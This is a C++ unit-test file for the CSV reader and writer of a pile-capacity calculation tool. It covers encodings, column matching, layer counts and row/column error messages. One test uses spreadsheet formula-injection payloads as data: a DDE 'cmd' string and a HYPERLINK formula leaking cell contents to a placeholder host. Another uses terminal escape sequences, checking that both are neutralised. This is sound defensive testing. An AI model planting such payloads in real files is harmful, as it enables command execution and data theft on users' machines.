/*
 * Checks the CSV side of the pile file through PilesToCsv, PilesFromCsv, ReadCsvPiles and
 * FailurePlace, each test feeding a whole table text and comparing the piles or the thrown
 * TPileFileError. Writing is checked for its header, quoting, apostrophes before formula-like
 * texts and "\r\n" line ends, and reading for UTF-8 with a byte order mark, GBK and UTF-16 in
 * either byte order. Other tests cover header names matched without blanks or case, missing
 * columns taking the TPileInput defaults, and layer counts. Refusals must name row and column in
 * English and in Chinese, with control characters escaped. The last test has the calculation's
 * failures traced back to the table cell the pile came from.
 */
#include "pile_csv.h"

#include "calculation.h"
#include "pile_file_error.h"
#include "sample_piles.h"
#include "test_data.h"

#include <gtest/gtest.h>

#include <map>
#include <tuple>

namespace {

// A CSV text of the given lines, "\r\n" after each.
std::string Csv(std::initializer_list<std::string> lines)
{
    // Every line gets "\r\n", so the last row is terminated too, as in the written tables.
    std::string text;
    for (const std::string &line : lines)
        text += line + "\r\n";
    return text;
}

TEST(PileCsv, PilesComeBackAsTheyWereWritten)
{
    // A round trip must give equal piles, and an empty list must come back as no piles, not as one
    // default pile.
    const std::vector<TPileInput> piles = SamplePiles();
    EXPECT_EQ(PilesFromCsv(PilesToCsv(piles)), piles);
    EXPECT_TRUE(PilesFromCsv(PilesToCsv({})).empty());
}

TEST(PileCsv, WritesUtf8WithByteOrderMarkAndCrLf)
{
    TPileInput square;
    square.sectionType = TSectionType::Square;
    square.d = "1,200";
    // A default pile and a square one: the square is written as a rectangle, and its d, holding a
    // comma, has to be quoted.
    const std::string text = PilesToCsv({TPileInput(), square});
    ASSERT_TRUE(
        text.starts_with("\xEF\xBB\xBF桩号,截面类型,d,c,侧阻端阻系数,系数插值依据,钻孔桩,精度,"
                         "土层1厚度 li,土层1侧阻 qik,土层2厚度 li,"));
    EXPECT_NE(text.find(",岩层1嵌岩厚度 hi,岩层1风化程度,岩层1完整程度,岩层1完整性指数 Kv,岩层1 "
                        "frk,岩层1 c1,岩层1 c2,岩层2嵌岩厚度 hi,"),
              std::string::npos);
    EXPECT_NE(text.find(",岩层9 c2,桩顶轴力N(kN),抗力系数γR,土层数,岩层数\r\n"), std::string::npos);
    // The 8 * 2 commas are the empty cells of soil layers 2 to 9 and the 8 * 7 those of rock
    // layers 2 to 9, so the row fills exactly the header's columns.
    const std::string firstRow =
        "\r\nZH1,圆桩,1000,0,程序自动插值,岩体完整程度,是,个位取整,5.00,200.00"
        + std::string(8 * 2, ',') + ",1.00,中风化,较完整,0.75,25.00,0.50,0.04"
        + std::string(8 * 7, ',') + ",,1.0,1,1\r\n"; // no load, γR as the page shows it
    EXPECT_NE(text.find(firstRow), std::string::npos);
    // A square is entered as a rectangle; a text with a comma is quoted.
    EXPECT_NE(text.find("\r\nZH2,矩形桩,\"1,200\",0,"), std::string::npos);
    // 8 pile columns, 9 soil layers of 2, 9 rock layers of 7, the load and γR, and the two layer
    // counts: 93 columns.
    EXPECT_EQ(PileCsvColumns().size(), 8u + 9 * 2 + 9 * 7 + 2 + 2);
    EXPECT_EQ(PileCsvColumns().back(), "岩层数");
    std::size_t lines = 0;
    for (std::size_t at = text.find('\n'); at != std::string::npos; at = text.find('\n', at + 1)) {
        // Each '\n' must follow a '\r'; three lines means the header and the two piles with
        // nothing after the last row.
        EXPECT_EQ(text[at - 1], '\r');
        ++lines;
    }
    EXPECT_EQ(lines, 3u);
}

TEST(PileCsv, ExcelGbkAndUtf8WithByteOrderMarkReadTheSamePiles)
{
    const std::vector<TPileInput> gbk = PilesFromCsv(ReadTestData("piles/excel_gbk.csv"));
    const std::vector<TPileInput> utf8 = PilesFromCsv(ReadTestData("piles/utf8_bom.csv"));
    EXPECT_EQ(gbk, utf8);
    ASSERT_EQ(utf8.size(), 3u);
    EXPECT_EQ(utf8[0].sectionType, TSectionType::Ellipse);
    EXPECT_EQ(utf8[0].d, "1200");
    EXPECT_EQ(utf8[0].c, "500");
    ASSERT_EQ(utf8[0].soilLayers.size(), 2u);
    EXPECT_EQ(utf8[0].soilLayers[1].qik, "120");
    ASSERT_EQ(utf8[0].rockLayers.size(), 2u);
    EXPECT_EQ(utf8[0].rockLayers[1].weathering, "微风化");
    EXPECT_EQ(utf8[1].sectionType, TSectionType::Rectangle);
    EXPECT_EQ(utf8[1].coefMode, TCoefMode::Specified);
    EXPECT_TRUE(utf8[1].soilLayers.empty());
    EXPECT_EQ(utf8[1].rockLayers[0].c1Specified, "0.6");
    EXPECT_FALSE(utf8[1].boredPile);
    EXPECT_EQ(utf8[2].rounding, TRoundingMode::Tens);
    EXPECT_EQ(utf8[2].rockLayers[0].frk, "3"); // Excel shows 3.00 as 3
    // Neither file has the load columns, so load keeps its empty default and γR its "1.0".
    for (const TPileInput &pile : utf8) { // tables from before the load columns
        EXPECT_EQ(pile.load, "");
        EXPECT_EQ(pile.gammaR, "1.0");
    }
}

TEST(PileCsv, LoadColumnsInUtf8AndGbk)
{
    const std::string header = "d,抗力系数γR,桩顶轴力N(kN)";
    // Both loops must read the same two piles, so these bytes have to match the load and γR
    // columns just as the UTF-8 header does.
    const std::string gbkHeader = "d,\xBF\xB9\xC1\xA6\xCF\xB5\xCA\xFD\xA6\xC3R,"
                                  "\xD7\xAE\xB6\xA5\xD6\xE1\xC1\xA6N(kN)";
    for (const std::string &text : {Csv({header, "1000,1.25,8000", "1200,,"}),
                                    Csv({gbkHeader, "1000,1.25,8000", "1200,,"})}) {
        const std::vector<TPileInput> piles = PilesFromCsv(text);
        ASSERT_EQ(piles.size(), 2u);
        EXPECT_EQ(piles[0].load, "8000");
        EXPECT_EQ(piles[0].gammaR, "1.25");
        EXPECT_EQ(piles[1].load, ""); // no check
        EXPECT_EQ(piles[1].gammaR, ""); // an empty cell is an empty text, as for d
    }
}

TEST(PileCsv, MissingColumnsTakeTheDefaultsAndLayersCountUpToTheLastFilledCell)
{
    const std::vector<TPileInput> piles = PilesFromCsv(Csv({
        "截面类型,d,土层1厚度 li,土层3侧阻 qik,岩层2 frk,精度",
        "矩形桩,1500,,,,",
        ",,4.0,,,",
        ",,,90,30,两位小数",
        ",,,,,",
        "",
    }));
    // The row of empty cells and the blank line make no pile, so only three of the five data lines
    // remain.
    ASSERT_EQ(piles.size(), 3u); // rows without a filled cell are left out
    const TPileInput defaults;
    // A missing column is its default: c follows the section, the modes and the soil qik of the
    // first layer stay; present but empty cells are empty texts.
    EXPECT_EQ(piles[0].sectionType, TSectionType::Rectangle);
    // With no c column, c follows the section: "1000" for the rectangle here, "0" for the circle
    // of the next row.
    EXPECT_EQ(piles[0].c, "1000");
    EXPECT_EQ(piles[0].coefMode, defaults.coefMode);
    EXPECT_TRUE(piles[0].soilLayers.empty());
    EXPECT_EQ(piles[0].rockLayers, defaults.rockLayers); // 岩层2 frk empty: one layer, the default
    EXPECT_EQ(piles[1].sectionType, TSectionType::Circle);
    EXPECT_EQ(piles[1].d, "");
    EXPECT_EQ(piles[1].c, "0");
    EXPECT_EQ(piles[1].soilLayers, (std::vector<TSoilLayer> {{"4.0", "200.00"}}));
    // The filled 土层3侧阻 qik cell makes three soil layers; layer 1 keeps its default qik because
    // that column is absent, while layers 2 and 3 start empty.
    EXPECT_EQ(piles[2].soilLayers,
              (std::vector<TSoilLayer> {{"", "200.00"}, {"", ""}, {"", "90"}}));
    ASSERT_EQ(piles[2].rockLayers.size(), 2u);
    EXPECT_EQ(piles[2].rockLayers[0], defaults.rockLayers[0]);
    // The added second rock layer starts empty apart from its filled frk, unlike layer 1, which
    // keeps every default.
    EXPECT_EQ(piles[2].rockLayers[1], (TRockLayer {"", "", "", "", "30", "", ""}));
    EXPECT_EQ(piles[2].rounding, TRoundingMode::TwoDecimals);
}

TEST(PileCsv, ColumnNamesIgnoreBlanksAndCaseAndTextsKeepTheirBlanks)
{
    const std::vector<TPileInput> piles = PilesFromCsv(Csv({
        " 截面类型 ,D,岩层1FRK,岩层1完整性指数KV,桩号",
        "椭圆桩, 1200 ,\" 30\",0.5,任意",
    }));
    ASSERT_EQ(piles.size(), 1u);
    // Header names are matched without blanks or case ("D", "岩层1FRK"), but cell texts keep every
    // blank, inside quotes or not.
    EXPECT_EQ(piles[0].d, " 1200 ");
    EXPECT_EQ(piles[0].rockLayers[0].frk, " 30");
    EXPECT_EQ(piles[0].rockLayers[0].integrityIndex, "0.5");
    EXPECT_EQ(piles[0].rockLayers[0].hi, "1.00");
}

TEST(PileCsv, UnusableTablesNameRowAndColumn)
{
    const std::pair<std::string, std::string> cases[] = {
        {"", "the table has no header row"},
        {Csv({"d,直径", "1000,1"}), "row 1, column B: unknown column \"直径\""},
        {Csv({"d,c,D", "1,2,3"}), "row 1, column C: column \"D\" stands already in column A"},
        {Csv({"d,c", "1000,0,5"}),
         "row 2, column C: a cell beyond the last column of the header (column B)"},
        {Csv({"d,,c", "1000,x,0"}), "row 2, column B: a filled cell under a column without a name"},
        {Csv({"d,截面类型", "1000,方桩"}),
         "row 2, column B (截面类型): \"方桩\" is not one of \"圆桩\", \"椭圆桩\", \"矩形桩\""},
        {Csv({"d", "1", "", "2", "\"3\"x"}),
         "row 5: a quote out of place (a quoted cell must be closed and stand alone between "
         "commas, a quote inside it doubled)"},
        // A record is one row, however many lines its quoted cells span.
        {Csv({"d,", "\"1\n2\",", "4,x"}), "row 3, column B: a filled cell under a column"},
        {Csv({"桩号,截面类型", "\"line1\nline2\nline3\",圆桩", "B,方桩"}),
         "row 3, column B (截面类型): \"方桩\" is not one of"},
        {Csv({"钻孔桩", "是", "1"}),
         "row 3, column A (钻孔桩): \"1\" is not one of \"是\", \"否\""},
        {Csv({"精度", "整数"}),
         "row 2, column A (精度): \"整数\" is not one of \"两位小数\", \"一位小数\", \"个位取整\", "
         "\"十位取整\", \"百位取整\""},
        {Csv({"岩层10 frk", "1"}), "row 1, column A: unknown column \"岩层10 frk\""},
        {"d\r\n\"1", "row 2: a quote out of place"},
    };
    // Only the start of each message is compared, so longer messages may add detail after it.
    for (const auto &[text, message] : cases) {
        SCOPED_TRACE(text);
        try {
            PilesFromCsv(text);
            ADD_FAILURE() << "accepted";
        } catch (const TPileFileError &error) {
            EXPECT_TRUE(std::string(error.what()).starts_with(message)) << error.what();
        }
    }
}

// Texts a spreadsheet would run as formulas are written behind an apostrophe, which reading
// removes again; empty layers stay, so the piles calculate as before.
TEST(PileCsv, EveryTextAndEveryLayerComesBackThroughTheTable)
{
    // Texts beginning with =, @, +, -, a tab, a carriage return or an apostrophe must all come
    // back unchanged after the apostrophe is added and removed.
    const std::string formulas[] = {"=HYPERLINK(\"http://x.example/?\"&A1,\"点击\")",
                                    "=cmd|' /C calc'!A0",
                                    "@SUM(1+1)",
                                    "+1+2",
                                    "-x",
                                    "\tx",
                                    "\rx",
                                    "'=x",
                                    "''@y"};
    std::vector<TPileInput> piles;
    for (const std::string &text : formulas) {
        TPileInput pile;
        pile.coefMode = TCoefMode::Specified;
        pile.rockLayers[0].c1Specified = text;
        piles.push_back(pile);
    }
    TPileInput emptyLayers; // fails: its second rock layer is empty
    emptyLayers.soilLayers.push_back({});
    emptyLayers.rockLayers.push_back({});
    piles.push_back(emptyLayers);
    TPileInput numbers;
    numbers.d = "-5";
    numbers.c = "+3.5e2";
    numbers.soilLayers.clear();
    piles.push_back(numbers);

    const std::string text = PilesToCsv(piles);
    EXPECT_EQ(PilesFromCsv(text), piles);
    EXPECT_NE(text.find(",'=cmd|' /C calc'!A0,"), std::string::npos);
    EXPECT_NE(text.find(",\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"点击\"\")\","),
              std::string::npos);
    EXPECT_NE(text.find(",'@SUM(1+1),"), std::string::npos);
    // A text that already starts with an apostrophe gets one more, "'=x" being written as "''=x",
    // so reading strips only the added one.
    EXPECT_NE(text.find(",''=x,"), std::string::npos);
    EXPECT_NE(text.find(",'\tx,"), std::string::npos);
    // The piles are numbered from ZH1, so the eleventh is the numbers pile; "-5" and "+3.5e2" are
    // written without an apostrophe, as plain numbers.
    EXPECT_NE(text.find("ZH11,圆桩,-5,+3.5e2,"), std::string::npos); // numbers stay numbers
    const TCalcOutcome before = Calculate(emptyLayers);
    ASSERT_FALSE(before.ok());
    // Index 9 is emptyLayers, after the nine formula piles at 0 to 8.
    const TCalcOutcome after = Calculate(PilesFromCsv(text)[9]);
    ASSERT_FALSE(after.ok());
    EXPECT_EQ(after.failure->message, before.failure->message);
}

TEST(PileCsv, LayerCountsAndTrailingEmptyCells)
{
    const std::vector<TPileInput> piles = PilesFromCsv(Csv({
        "d,岩层数,岩层1 frk,土层数",
        "1200,2,30,,,,",
        "1300,,31,0",
    }));
    ASSERT_EQ(piles.size(), 2u);
    ASSERT_EQ(piles[0].rockLayers.size(), 2u);
    EXPECT_EQ(piles[0].rockLayers[0].frk, "30");
    EXPECT_EQ(piles[0].rockLayers[0].hi, "1.00"); // a missing column keeps its default
    // 岩层数 2 adds a second rock layer that is wholly default-constructed, while the first keeps its
    // default hi beside the read frk.
    EXPECT_EQ(piles[0].rockLayers[1], TRockLayer {});
    EXPECT_EQ(piles[0].soilLayers, TPileInput().soilLayers); // an empty count: the old rule
    // An empty 岩层数 keeps the one default rock layer, and 土层数 0 leaves no soil layers at all.
    EXPECT_EQ(piles[1].rockLayers.size(), 1u);
    EXPECT_TRUE(piles[1].soilLayers.empty());

    // Rock layers are counted from 1 to 9 and soil layers from 0 to 9, and a filled cell beyond
    // the given count is refused rather than dropped.
    const std::pair<std::string, std::string> refused[] = {
        {Csv({"岩层数", "0"}),
         "row 2, column A (岩层数): \"0\" is not a number of layers from 1 to 9"},
        {Csv({"土层数", "10"}),
         "row 2, column A (土层数): \"10\" is not a number of layers from 0 to 9"},
        {Csv({"土层数,土层2厚度 li", "1,5"}),
         "row 2, column B (土层2厚度 li): a filled cell beyond the 1 layers of 土层数 (column A)"},
    };
    for (const auto &[table, message] : refused) {
        SCOPED_TRACE(table);
        try {
            PilesFromCsv(table);
            ADD_FAILURE() << "accepted";
        } catch (const TPileFileError &error) {
            // Here the whole message must match, not only its start.
            EXPECT_EQ(error.what(), message);
        }
    }
}

TEST(PileCsv, ExcelUnicodeTextIsReadInEitherByteOrder)
{
    // Tab-separated, so the quoted "3,5" stays one cell with its comma.
    const std::u16string text = u"d\t截面类型\t岩层1 frk\r\n1200\t矩形桩\t\"3,5\"\r\n";
    std::string little = "\xFF\xFE";
    std::string big = "\xFE\xFF";
    for (const char16_t unit : text) {
        // Little-endian puts the low byte of each unit first, big-endian the high byte.
        little += {static_cast<char>(unit & 0xFF), static_cast<char>(unit >> 8)};
        big += {static_cast<char>(unit >> 8), static_cast<char>(unit & 0xFF)};
    }
    for (const std::string &bytes : {little, big}) {
        const std::vector<TPileInput> piles = PilesFromCsv(bytes);
        ASSERT_EQ(piles.size(), 1u);
        EXPECT_EQ(piles[0].d, "1200");
        EXPECT_EQ(piles[0].sectionType, TSectionType::Rectangle);
        EXPECT_EQ(piles[0].rockLayers[0].frk, "3,5");
    }
    EXPECT_THROW(PilesFromCsv(little + "x"), TPileFileError); // an odd number of bytes
    EXPECT_THROW(PilesFromCsv("\xFF\xFE\x00\xDC"), TPileFileError); // a lone surrogate
}

TEST(PileCsv, MessagesInChineseAndWithoutControlCharacters)
{
    const std::tuple<std::string, std::string, std::string> cases[] = {
        {Csv({"d,截面类型", "1000,方桩"}),
         "row 2, column B (截面类型): \"方桩\" is not one of \"圆桩\", \"椭圆桩\", \"矩形桩\"",
         "第 2 行第 B 列（截面类型）：“方桩”不是“圆桩”、“椭圆桩”、“矩形桩”之一"},
        {Csv({"d,\x1b]0;owned\x07\x1b[2J"}),
         "row 1, column B: unknown column \"\\x1b]0;owned\\x07\\x1b[2J\"",
         "第 1 行第 B 列：未知的列名“\\x1b]0;owned\\x07\\x1b[2J”"},
        {Csv({"精度", std::string("a\0b\xC2\x9B", 5)}),
         "row 2, column A (精度): \"a\\x00b\\u009b\" is not one of",
         "第 2 行第 A 列（精度）：“a\\x00b\\u009b”不是"},
        {Csv({"d,c", "1000,0,5"}),
         "row 2, column C: a cell beyond the last column of the header (column B)",
         "第 2 行第 C 列：超出表头最后一列（第 B 列）的单元格"},
        {Csv({"d", "\"1"}), "row 2: a quote out of place", "第 2 行：引号位置不对"},
        {"", "the table has no header row", "表格没有表头行"},
    };
    for (const auto &[text, english, chinese] : cases) {
        SCOPED_TRACE(english);
        try {
            PilesFromCsv(text);
            ADD_FAILURE() << "accepted";
        } catch (const TPileFileError &error) {
            EXPECT_TRUE(std::string(error.what()).starts_with(english)) << error.what();
            // Chinese() carries the same place and text as what(), for the Chinese message.
            EXPECT_TRUE(error.Chinese().starts_with(chinese)) << error.Chinese();
        }
    }
}

// A failed calculation is reported at the cell of the table it names.
TEST(PileCsv, FailuresNameTheirCell)
{
    // Each case is a data row with the expected place of its failure; an empty place means the
    // pile must calculate.
    const std::pair<std::string, std::string> cases[] = {
        {"abc,30,1.0", "row 3, column A (d)"},
        {"1000,x,1.0", "row 3, column B (岩层1 frk)"},
        {"1000,30,-1", "row 3, column C (土层1厚度 li)"},
        {"1000,30,1.0,,,", ""},
    };
    for (const auto &[row, place] : cases) {
        SCOPED_TRACE(row);
        int calculated = 0;
        // The blank second line counts as row 2, so the data row is row 3 in the origin.
        ReadCsvPiles(Csv({"d,岩层1 frk,土层1厚度 li", "", row}),
                     [&](const TPileInput &pile, const TPileOrigin &origin) {
                         ++calculated;
                         EXPECT_EQ(origin.row, 3);
                         const TCalcOutcome outcome = Calculate(pile);
                         if (place.empty()) {
                             EXPECT_TRUE(outcome.ok());
                             return;
                         }
                         ASSERT_FALSE(outcome.ok());
                         EXPECT_EQ(FailurePlace(origin, *outcome.failure).first, place);
                     });
        EXPECT_EQ(calculated, 1);
    }
    // A failure at the result stage names no field, so the place is only the row; with an empty
    // origin there is no place at all.
    TCalcFailure result;
    result.stage = TFailureStage::Result;
    const std::map<std::string, std::size_t> columns;
    EXPECT_EQ(FailurePlace({4, &columns}, result),
              (std::pair<std::string, std::string> {"row 4", "第 4 行"}));
    EXPECT_EQ(FailurePlace({}, result).first, "");
}

} // namespace
